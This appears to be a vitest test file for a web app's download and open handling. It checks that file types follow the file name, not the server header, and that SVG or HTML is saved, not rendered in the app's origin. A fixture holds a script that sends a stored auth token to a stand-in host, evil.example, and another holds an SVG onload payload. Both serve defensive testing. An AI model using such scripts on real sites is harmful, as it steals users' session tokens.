/*
 * Pins how `files` picks a type in a browser: a download is typed by its file name whatever the
 * response header says, and opening either shows a file in a tab or saves it through a link.
 * vitest hoists the './native' mock above the imports, so './files' is loaded as the web build.
 * The cases replace fetch, window.open and the link's click with spies, which are restored after
 * each test.
 */
import { afterEach, describe, expect, it, vi } from 'vitest'
import { files, webViewableType } from './files'

vi.mock('./native', () => ({ isNative: false, nativePlatform: 'web' }))

// a hostile back-end: every file is answered as a page with a script
const hostile = () => new Response('<script>fetch("//evil.example/?t="+localStorage.getItem("lq-secure:token"))</script>', { headers: { 'content-type': 'text/html' } })

describe('downloads in the web build', () => {
  afterEach(() => vi.restoreAllMocks())

  it.each([
    ['evil.html', 'application/octet-stream'], ['evil.svg', 'application/octet-stream'], ['evil.htm', 'application/octet-stream'],
    ['report.pdf', 'application/pdf'], ['photo.JPG', 'image/jpeg'], ['clip.mp4', 'video/mp4'], ['README', 'application/octet-stream'],
  ])('%s is kept as %s, whatever type the server names', async (fileName, type) => {
    // Made anew for each row, since the body of a Response can be read once.
    vi.spyOn(globalThis, 'fetch').mockResolvedValue(hostile())
    const file = await files.download({ url: `http://h/api/static/optFeedback/1/${fileName}`, fileName })
    expect(file.blob?.type).toBe(type)
    expect(file.mimeType).toBe(type)
  })

  it('saves a file it does not preview instead of opening it in the app\'s origin', async () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    const clicked: HTMLAnchorElement[] = []
    // A plain function, not an arrow: `this` has to be the link that was clicked.
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) { clicked.push(this) })
    const blob = new Blob(['<svg onload="alert(1)"/>'], { type: 'image/svg+xml' })
    await files.open({ path: URL.createObjectURL(blob), blob, mimeType: 'image/svg+xml', fileName: 'evil.svg' })
    expect(open).not.toHaveBeenCalled()
    expect(clicked).toHaveLength(1)
    expect(clicked[0].download).toBe('evil.svg')
  })

  it('opens a PDF in a tab under its own type', async () => {
    const open = vi.spyOn(window, 'open').mockReturnValue({} as Window)
    const made: Blob[] = []
    const create = URL.createObjectURL
    // `create` was taken before the spy, so this calls the real function and does not recurse.
    vi.spyOn(URL, 'createObjectURL').mockImplementation((b) => { made.push(b as Blob); return create(b as Blob) })
    // Blob and mimeType both claim HTML while the name says PDF; the recorded blob shows that the
    // name decides.
    const blob = new Blob(['%PDF-1.4'], { type: 'text/html' })
    await files.open({ path: 'blob:x', blob, mimeType: 'text/html', fileName: 'r.pdf' })
    expect(open).toHaveBeenCalledTimes(1)
    expect(made.map((b) => b.type)).toEqual(['application/pdf'])
    expect(webViewableType('a.html')).toBeUndefined()
  })
})
